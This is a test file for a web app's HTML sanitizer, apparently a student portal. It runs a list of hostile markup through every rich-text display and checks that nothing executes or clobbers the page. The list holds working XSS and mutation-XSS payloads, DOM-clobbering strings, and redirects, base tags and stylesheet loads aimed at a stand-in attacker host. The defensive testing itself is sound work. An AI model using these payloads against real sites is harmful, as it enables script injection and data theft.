// @vitest-environment jsdom
// Markup from the portal (push bodies, the version notice, presence answers, the
// study plan's change remarks) against every place that shows rich text.
import { readFileSync } from 'node:fs';
import { beforeEach, describe, expect, it } from 'vitest';
import { testSettings } from '../../tests/support/context';
import { stylesheetClassLists } from '../../tests/support/stylesheet-classes';
import { DomMessageScreen } from '../notifications/screen/dom';
import { bindControls } from '../ui/controls';
import { DomScreens } from '../ui/dom-screens';
import { loadSanitizer } from '../ui/sanitize';
import { loadTemplates } from './templates';

const startPage = readFileSync('index.html', 'utf8');
HTMLDialogElement.prototype.showModal ??= function (this: HTMLDialogElement) {
  this.open = true;
};

let screens: DomScreens;
let appIds: Map<string, Element>;
let operations: string[];

beforeEach(() => {
  document.body.innerHTML = new DOMParser().parseFromString(startPage, 'text/html').body.innerHTML;
  loadTemplates(document, testSettings);
  screens = new DomScreens(document);
  appIds = new Map([...document.querySelectorAll('[id]')].map((element) => [element.id, element]));
  operations = [];
  const actions = [...document.querySelectorAll<HTMLElement>('[data-action]')].map((c) => c.dataset.action!);
  bindControls(document, Object.fromEntries(actions.map((name) => [name, () => operations.push(name)])));
  delete (globalThis as { pwned?: unknown }).pwned;
});

const ids = [...new DOMParser().parseFromString(startPage, 'text/html').querySelectorAll('[id]')].map((e) => e.id);
const templateIds = [
  'idlg',
  'alert3y',
  'alltext',
  'alert3',
  'tab1',
  'idcari1',
  'gridnm_mkmhstab1',
  'grid_kelasmhstab1',
];
const operationNames = [
  'gplusLogin',
  'back',
  'presensiawal',
  'indexawal',
  'notifikasiawal',
  'scanbarcode0',
  'storenm_mkmhstab1pilih',
  'krstampildiv-tab2',
  'skpi-indonesia',
  'printoutkrs',
  'tombolsimpan',
  'tombolhapus',
];

const hostile: ReadonlyArray<readonly [string, string]> = [
  ['clobbering ids', [...ids, ...templateIds].map((id) => `<span id="${id}">x</span><img name="${id}">`).join('')],
  [
    'data-action with each operation',
    operationNames
      .map((name) => `<a href="#" data-action="${name}">${name}</a><b data-action="${name}:1">b</b>`)
      .join(''),
  ],
  [
    'a form with named inputs',
    '<form id="f" action="https://evil.example/"><input name="idcari1" form="f"><button formaction="https://evil.example/">kirim</button></form>',
  ],
  ['a label for an app control', '<label for="idcari1">cari</label>'],
  ['javascript links', '<a href="javascript:globalThis.pwned=1">a</a><a href="JaVaScRiPt:globalThis.pwned=1">b</a>'],
  ['an image error handler', '<img src="x" onerror="globalThis.pwned=1">'],
  ['an svg link', '<svg><a xlink:href="javascript:globalThis.pwned=1"><text>t</text></a></svg>'],
  ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror="globalThis.pwned=1">'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=globalThis.pwned=1>">'],
  ['an iframe srcdoc', '<iframe srcdoc="<script>parent.pwned=1</script>"></iframe>'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a base address', '<base href="https://evil.example/">'],
  ['a style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  [
    'css url()',
    '<div style="background:url(https://evil.example/x.png)">x</div><style>body{background:url(https://evil.example/y)}</style>',
  ],
  ['a script', '<script>globalThis.pwned=1</script>'],
  [
    'a dialog and popovers',
    '<dialog open>palsu</dialog><div popover id="p">p</div><button popovertarget="p">b</button>',
  ],
  [
    'every class of our stylesheets',
    stylesheetClassLists()
      .map((classes) => `<div class="${classes}">x</div><svg class="${classes}"></svg>`)
      .join(''),
  ],
  ['focus and keys', '<a href="https://portal.tirvo.ac.id/" autofocus tabindex="1" accesskey="k">a</a>'],
];

type Sink = readonly [string, (html: string) => Element];
const sinks: readonly Sink[] = [
  ['the arrival dialog', (html) => (screens.alertDialog('Judul', html), document.querySelector('.alert-message')!)],
  [
    'the message list',
    (html) => (
      new DomMessageScreen(document).showMessageBubbles([{ label: 'Tgl : 05/03/2024 9:5:7', body: html }]),
      document.getElementById('alltext')!
    ),
  ],
  ['the version notice', (html) => (screens.setRichText('alert3y', html), document.getElementById('alert3y')!)],
  ['the presence answer', (html) => (screens.setRichText('alert3', html), document.getElementById('alert3')!)],
];

describe.each(sinks)('hostile markup in %s', (_, show) => {
  it.each(hostile)('%s: shadows nothing, runs nothing, starts nothing', async (_, body) => {
    const area = show(body);
    await loadSanitizer();
    for (const [id, element] of appIds) expect(document.getElementById(id), id).toBe(element);
    // The message list's groups and bubbles are the app's own wrappers.
    const inside = [...area.querySelectorAll('*')].filter(
      (element) => !element.matches('#alltext > .bubble-group, #alltext > .bubble-group > .bubble'),
    );
    for (const element of inside) {
      for (const attribute of element.getAttributeNames()) {
        expect(attribute, element.outerHTML).not.toMatch(
          /^(class|id|name|for|form.*|action|style|data-.*|on.*|autofocus|tabindex|accesskey|popover.*)$/,
        );
      }
      expect(element.getAttribute('href') ?? '').not.toMatch(/^\s*javascript:/i);
      expect(element.getAttribute('xlink:href') ?? '').not.toMatch(/javascript:/i);
    }
    expect(area.querySelector('script, style, iframe, form, input, button, meta, base, link, dialog')).toBeNull();
    for (const element of inside) (element as HTMLElement).click?.();
    expect(operations).toEqual([]);
    expect((globalThis as { pwned?: unknown }).pwned).toBeUndefined();
  });

  it('still honours bold, underline and links that open outside the app', async () => {
    const area = show('<b>Tebal</b> <u>garis</u> <a href="https://portal.tirvo.ac.id/info">info</a>');
    await loadSanitizer();
    expect(area.querySelector('b')!.textContent).toBe('Tebal');
    expect(area.querySelector('u')!.textContent).toBe('garis');
    const link = area.querySelector('a')!;
    expect([link.getAttribute('href'), link.target, link.rel]).toEqual([
      'https://portal.tirvo.ac.id/info',
      '_blank',
      'noopener noreferrer',
    ]);
  });
});

describe("the app's own controls", () => {
  it('run their operation on a tap, each bound once', () => {
    document.querySelector<HTMLElement>('#divlogin #idlg')!.click();
    document.querySelector<HTMLElement>('[data-action="skpi-inggris"]')!.click();
    expect(operations).toEqual(['gplusLogin', 'skpi-inggris']);
  });

  it('are refused without an operation, so that a layout cannot name one that does not exist', () => {
    expect(() => bindControls(document, {})).toThrow(/no operation for the control/);
  });
});
